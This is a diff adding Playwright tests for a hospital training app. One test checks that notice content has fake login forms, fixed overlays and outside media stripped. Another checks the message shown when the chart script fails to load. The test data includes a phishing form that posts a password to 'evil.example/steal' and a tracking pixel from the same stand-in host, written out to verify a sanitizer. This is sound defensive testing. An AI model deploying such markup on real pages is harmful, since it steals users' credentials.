@@ -119,6 +119,39 @@ test('list detail shows server markup formatted but never runs it', async ({ pag
   expect(await page.evaluate(() => (window as any).hacked)).toBeUndefined();
 });
 
+test('a notice keeps its formatting, links and the hospital\'s pictures; forms, outside pictures and overlays are dropped', async ({ page, standIn }) => {
+  const origin = new URL(standIn.url).origin;
+  shellTables(standIn.state).desktopValues['list:l-notice'] = [
+    {
+      f_title: '重要通知',
+      f_time: '/Date(1766714400000)/',
+      f_content: [
+        '<p style="color: red; position: fixed; top: 0; z-index: 99">请<b>重新登录</b></p>',
+        '<form action="https://evil.example/steal" method="post"><input name="user"><input type="password" name="pw"><button>登录</button></form>',
+        '<img alt="outside" class="kv-dialog-wrap" src="https://evil.example/track.gif"><img alt="annex" src="' + origin + '/fileannexes/notice.png">',
+        '<video src="https://evil.example/a.mp4"></video><a href="https://www.example.cn/rules">制度</a>',
+      ].join('').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;'),
+    },
+  ];
+  await signInAs(page, standIn, 'trainee');
+  await page.locator('.kv-list .kv-row').first().click();
+  const notice = page.locator('.kv-listdetaile-body');
+  await expect(notice.locator('b')).toHaveText('重新登录');
+  await expect(notice.locator('p')).toHaveAttribute('style', 'color: red');
+  await expect(notice.locator('form, input, button, video')).toHaveCount(0);
+  await expect(notice.locator('img[alt=outside]')).not.toHaveAttribute('src');
+  // App classes would pull the page's own overlays in.
+  await expect(notice.locator('img[alt=outside]')).not.toHaveAttribute('class');
+  await expect(notice.locator('img[alt=annex]')).toHaveAttribute('src', origin + '/fileannexes/notice.png');
+  await expect(notice.getByRole('link', { name: '制度' })).toHaveAttribute('target', '_blank');
+});
+
+test('charts that cannot be drawn because the drawer does not load say so in their panels', async ({ page, standIn }) => {
+  await page.route(/\/assets\/charts-[^/]*\.js$/, (route) => route.abort());
+  await signInAs(page, standIn, 'trainee');
+  await expect(page.locator('.kv-chart .kv-chart-failed')).toHaveText(Array(3).fill('图表加载失败,无法显示'));
+});
+
 test('my-modules editor: remove, add at the end, the limit of 11, "完成" stores and sends, "取消" discards', async ({ page, standIn }) => {
   await signInAs(page, standIn, 'trainee');
   await expect.poll(() => page.evaluate(() => (window.kvmui.storage.get('mymoduleData') as string[] | null)?.length)).toBe(7);
